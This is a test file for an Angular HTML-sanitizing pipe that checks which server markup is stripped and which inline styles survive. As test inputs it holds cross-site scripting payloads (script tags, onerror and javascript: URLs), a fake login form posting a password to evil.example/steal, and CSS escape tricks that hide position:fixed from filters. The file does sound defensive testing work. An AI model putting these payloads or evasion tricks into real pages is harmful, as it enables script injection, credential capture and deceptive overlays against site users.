/*
 * Pins down what cleanServerHtml removes from server HTML and what it must leave untouched, then
 * checks the pipe once inside a rendered component. Most cases compare returned text, while the
 * last one inspects the resulting DOM.
 */
import { Component } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { ServerHtmlModule } from './server-html.module';
import { cleanServerHtml } from './inner-html-styles.pipe';

describe('InnerHtmlStylesPipe', () => {
  it.each([
    ['script element', '<p>Hi</p><script>alert(1)</script>', ['<script', 'alert(1)']],
    ['event handler', '<img src="x.png" onerror="alert(1)">', ['onerror', 'alert']],
    ['script URL in a link', '<a href="javascript:alert(1)">go</a>', ['javascript:']],
    ['style element', '<style>body{display:none}</style><p>x</p>', ['<style', 'display:none']],
    ['frame', '<iframe src="https://evil.example"></iframe>', ['<iframe']],
    [
      'form that posts elsewhere',
      '<form action="https://evil.example/steal" method="post"><p>Confirm</p></form>',
      ['<form', 'evil.example'],
    ],
    ['text field', '<input name="password" type="password">', ['<input', 'password']],
    ['button', '<button formaction="https://evil.example">Send</button>', ['<button', 'evil.example']],
    ['choice list', '<select name="s"><option>a</option></select>', ['<select']],
    ['text area', '<textarea name="t">x</textarea>', ['<textarea']],
  ])('removes a %s', (_case, html, gone) => {
    const clean = cleanServerHtml(html);
    // Only absence is checked, so a case says nothing about what remains in place of the removed
    // markup.
    for (const text of gone) expect(clean).not.toContain(text);
  });

  it('keeps inline styles and formatting markup', () => {
    const html =
      '<p style="color: red; text-align: center"><b>Bold</b> <i>it</i> <u>u</u><br>' +
      '<a href="https://example.com/x">link</a></p><ul><li><span style="font-size: 18px">one</span></li></ul>' +
      '<img src="https://example.com/a.png">';
    // Full equality means that attribute order, spacing and the missing final semicolon must also
    // survive, not just the tags.
    expect(cleanServerHtml(html)).toBe(html);
  });

  // The later rows write the property so that a plain text search would miss it. In CSS the escape
  // \70 followed by a space stands for the letter p, so that row also spells position; the
  // backslash is doubled for the JavaScript string. Where position was the only declaration, the
  // style attribute disappears as well.
  it.each([
    ['fixed', '<div style="position: fixed; inset: 0">cover</div>', '<div style="inset: 0">cover</div>'],
    ['absolute, in capitals', '<p style="POSITION:ABSOLUTE;top:0">x</p>', '<p style="top:0">x</p>'],
    ['important', '<p style="position: fixed !important">x</p>', '<p>x</p>'],
    ['escaped', '<p style="posit\\ion: fixed; color: red">x</p>', '<p style="color: red">x</p>'],
    ['hex-escaped', '<p style="\\70 osition: fixed">x</p>', '<p>x</p>'],
    ['behind a comment', '<p style="/**/position: fixed;color:red">x</p>', '<p style="color:red">x</p>'],
  ])('drops an inline %s position and keeps the other styles', (_case, html, clean) => {
    expect(cleanServerHtml(html)).toBe(clean);
  });

  // Guards against matching part of a name: background-position ends in the same word but is a
  // different property.
  it('keeps styles that only mention position elsewhere', () => {
    const html = '<p style="background-position: center; color: red">x</p>';
    expect(cleanServerHtml(html)).toBe(html);
  });

  it('keeps the text inside removed form elements', () => {
    // The form and button tags are unwrapped, so Go stays as bare text. Script and style elements
    // differ, as the cases above expect their content to vanish too.
    expect(cleanServerHtml('<form><p>Read me</p><button>Go</button></form>')).toBe('<p>Read me</p>Go');
  });

  // Missing input gives an empty string, so callers never get the word null or undefined as text.
  it.each([null, undefined])('gives an empty text for %s', (value) => {
    expect(cleanServerHtml(value)).toBe('');
  });

  it('inserts the cleaned HTML with its styles into the page', () => {
    @Component({
      template: `<div [innerHTML]="html | innerHtmlStyles"></div>`,
      imports: [ServerHtmlModule],
    })
    class HostComponent {
      html = '<p style="color: red" onclick="alert(1)">Hello</p><script>window.x = 1</script>';
    }
    const fixture = TestBed.createComponent(HostComponent);
    fixture.detectChanges();
    const p = (fixture.nativeElement as HTMLElement).querySelector('p')!;
    // Angular's own sanitizing of a plain string bound to innerHTML drops style attributes, so a
    // surviving style shows that the pipe's result is not put through that step.
    expect(p.getAttribute('style')).toBe('color: red');
    expect(p.hasAttribute('onclick')).toBe(false);
    expect((fixture.nativeElement as HTMLElement).querySelector('script')).toBeNull();
  });
});
